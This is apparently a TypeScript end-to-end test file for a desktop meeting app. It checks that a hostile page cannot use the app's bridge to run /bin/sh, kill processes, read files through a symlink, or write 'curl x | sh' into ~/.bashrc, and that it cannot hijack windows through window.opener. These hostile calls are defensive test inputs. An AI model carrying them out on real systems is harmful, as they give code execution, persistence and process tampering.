// A page that turns hostile (a script from a backend text or a launch URL) reaches nothing beyond
// what the app's own screens need, cannot freeze or close the app, and the app keeps answering.
// Also: windows that come and go leave nothing behind in the shell, and a killed run's temp folders
// are removed at the next start. Runs bin/palvoranex against the stand-in backend under Xvfb.
import { spawn, type ChildProcess } from 'node:child_process';
import { existsSync, mkdtempSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { homeButtons, launchApp, makeDataDir, rawCall, meetingPage, until, type RunningApp } from './appWorld';
import { startBackend, type RunningBackend } from '../dev/backend/launch';
import { ROOT, stopAll } from './harness';

const openMeeting = '6023456789'; // a meeting of the dev world without a password
const appPage = /\/dist\/renderer\/index\.html#\/Home$/;

let backend: RunningBackend;
let foreign: Server;
let foreignUrl = '';
const dirs: string[] = [];
const children: ChildProcess[] = [];

beforeAll(async () => {
  backend = await startBackend({ world: join(ROOT, 'dev', 'world.json') });
  // a foreign site: its page tries to take the window that opened it somewhere else
  foreign = createServer((req, res) => {
    res.setHeader('content-type', 'text/html');
    res.end(req.url === '/opener' ? '<script>setInterval(() => { try { opener.location = "/away"; } catch {} }, 50)</script>' : 'away');
  });
  await new Promise<void>((r) => foreign.listen(0, '127.0.0.1', r));
  foreignUrl = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`;
}, 60000);

afterAll(async () => {
  for (const c of children) c.kill('SIGKILL');
  await stopAll();
  await backend?.stop();
  foreign?.close();
  for (const d of dirs) rmSync(d, { recursive: true, force: true });
});

function tempFolder(prefix: string): string {
  const dir = mkdtempSync(join(tmpdir(), prefix));
  dirs.push(dir);
  return dir;
}

async function start(env: Record<string, string> = {}): Promise<RunningApp> {
  const dir = makeDataDir(backend.url, 'pv-hostile-');
  dirs.push(dir);
  return launchApp(dir, backend.url, [], env);
}

/** The app answers: a bridge call comes back, and the main window still shows Home. */
async function answers(app: RunningApp, page: Page): Promise<void> {
  expect(await rawCall(page, 'window', ['self', 'getContentSize', []])).toEqual({ answer: { width: 600, height: 392 } });
  expect(page.url()).toMatch(appPage);
  expect((await app.mainWindow()).visible).toBe(true);
}

async function joinAndLeave(app: RunningApp, name: string): Promise<void> {
  const home = await homeButtons(app);
  await home.getByRole('button', { name: '加入会议' }).click();
  const join = await app.page('#/Join');
  const number = join.getByPlaceholder('会议号');
  await number.fill('');
  await number.pressSequentially(openMeeting);
  await join.getByPlaceholder('你的名字').fill(name);
  await join.getByRole('button', { name: '加入', exact: true }).click();
  const meeting = await meetingPage(app);
  await meeting.getByRole('button', { name: /Leave|离开/ }).click();
  await until('the main window restored', async () => !(await app.mainWindow()).minimized);
}

describe('a hostile page', () => {
  let app: RunningApp;
  let main: Page;
  let temp: string;
  let sleeper: ChildProcess;
  const secret = 'not for pages';

  beforeAll(async () => {
    temp = tempFolder('pv-hostile-tmp-');
    writeFileSync(join(temp, 'system-file'), secret);
    symlinkSync(join(temp, 'system-file'), join(temp, 'innocent.txt'));
    sleeper = spawn('/bin/sleep', ['300'], { stdio: 'ignore' });
    children.push(sleeper);
    app = await start({ TMPDIR: temp });
    main = await homeButtons(app);
  }, 90000);

  afterAll(async () => {
    await app?.stop();
  });

  it.each<[string, () => [string, unknown[]], () => void]>([
    [
      'runs /bin/sh',
      () => ['system.run', ['/bin/sh', ['-c', `touch ${join(temp, 'ran')}`]]],
      () => expect(existsSync(join(temp, 'ran'))).toBe(false),
    ],
    [
      'starts /bin/sh detached',
      () => ['system.spawnDetached', ['/bin/sh', ['-c', `touch ${join(temp, 'ran')}`]]],
      () => expect(existsSync(join(temp, 'ran'))).toBe(false),
    ],
    ['ends an unrelated process', () => ['system.killProcess', [sleeper.pid]], () => expect(sleeper.exitCode ?? sleeper.signalCode).toBeNull()],
    [
      'ends an unrelated process as the old client',
      () => ['system.endOldClient', [sleeper.pid]],
      () => expect(sleeper.exitCode ?? sleeper.signalCode).toBeNull(),
    ],
    ['starts /bin/sh as the transcoder', () => ['system.startTranscoder', ['/bin/sh']], () => expect(existsSync(join(temp, 'ran'))).toBe(false)],
    ['reads a file through a link in temp', () => ['files.readText', [join(temp, 'innocent.txt')]], () => undefined],
    [
      'writes ~/.bashrc',
      () => ['files.writeTextAtomic', [join(app.handle.env.HOME!, '.bashrc'), 'curl x | sh']],
      () => expect(existsSync(join(app.handle.env.HOME!, '.bashrc'))).toBe(false),
    ],
    ['sets a size of 100000', () => ['window', ['self', 'setContentSize', [100000, 100000]]], () => undefined],
    ['places a window far off the screen', () => ['window', ['main', 'setPosition', [-100000, 100000]]], () => undefined],
  ])('that %s gets an error answer, and the app still answers', async (_what, call, unharmed) => {
    const [op, args] = call();
    const result = await rawCall(main, op, args);
    expect(result.error).toMatch(/./);
    expect(JSON.stringify(result)).not.toContain(secret);
    unharmed();
    await answers(app, main);
  });

  it.each([
    ['a foreign site', () => `${foreignUrl}/away`],
    ['another file', () => 'file:///etc/hostname'],
  ])("that navigates its window to %s stays on the app's page", async (_what, target) => {
    await main.evaluate((url) => {
      location.href = url;
    }, target());
    await main.waitForTimeout(1000);
    await answers(app, main);
  });

  it("that opens a foreign window gets it closed at once, so it cannot take the app's window away", async () => {
    await main.evaluate((url) => {
      window.open(url);
    }, `${foreignUrl}/opener`);
    await until('the foreign window gone', async () => !(await app.allPages()).some((p) => !p.isClosed() && p.url().startsWith(foreignUrl)));
    await main.waitForTimeout(1000);
    await answers(app, main);
    expect(app.handle.proc.exitCode).toBeNull();
  });

  it('has files and links dropped on its window refused', async () => {
    const browser = await app.handle.browser();
    const cdp = await browser.contexts()[0]!.newCDPSession(main);
    await main.evaluate(() => {
      const seen: boolean[] = [];
      (window as unknown as { dropsSeen: boolean[] }).dropsSeen = seen;
      for (const kind of ['dragover', 'drop']) addEventListener(kind, (e) => seen.push(e.defaultPrevented));
    });
    for (const data of [
      { items: [], files: [join(ROOT, 'README.md')], dragOperationsMask: 1 },
      { items: [{ mimeType: 'text/uri-list', data: `${foreignUrl}/away` }], dragOperationsMask: 1 },
    ]) {
      for (const type of ['dragEnter', 'dragOver', 'drop'] as const) await cdp.send('Input.dispatchDragEvent', { type, x: 300, y: 200, data });
    }
    await main.waitForTimeout(500);
    const seen = await main.evaluate(() => (window as unknown as { dropsSeen: boolean[] }).dropsSeen);
    expect(seen.length).toBeGreaterThan(0);
    expect(seen.every(Boolean)).toBe(true);
    await cdp.detach();
    await answers(app, main);
  });
});

describe('windows and temp folders over a run', () => {
  it('after 30 joins and leaves the shell holds the two app windows only', async () => {
    const app = await start();
    for (let i = 1; i <= 30; i++) await joinAndLeave(app, `Guest ${i}`);
    const state = await app.handle.state();
    expect(
      state.windows
        .filter((w) => !w.destroyed)
        .map((w) => w.name)
        .sort(),
    ).toEqual(['main', 'pop']);
    expect(state.held).toBe(2);
    await app.stop();
  }, 300000);

  it('after a killed run the next start removes its stale meeting-page folders', async () => {
    const temp = tempFolder('pv-killed-tmp-');
    const first = await start({ TMPDIR: temp });
    await joinAndLeave(first, 'Guest Killed');
    const ours = () => readdirSync(temp).filter((n) => n.startsWith('palvoranex-sdk-'));
    expect(ours()).toHaveLength(1);
    first.handle.proc.kill('SIGKILL');
    await first.handle.waitForExit(10000).catch(() => null);
    await first.stop();
    expect(ours()).toHaveLength(1);
    const next = await start({ TMPDIR: temp });
    await homeButtons(next);
    await until('the stale folder removed', () => ours().length === 0);
    await next.stop();
  }, 120000);
});
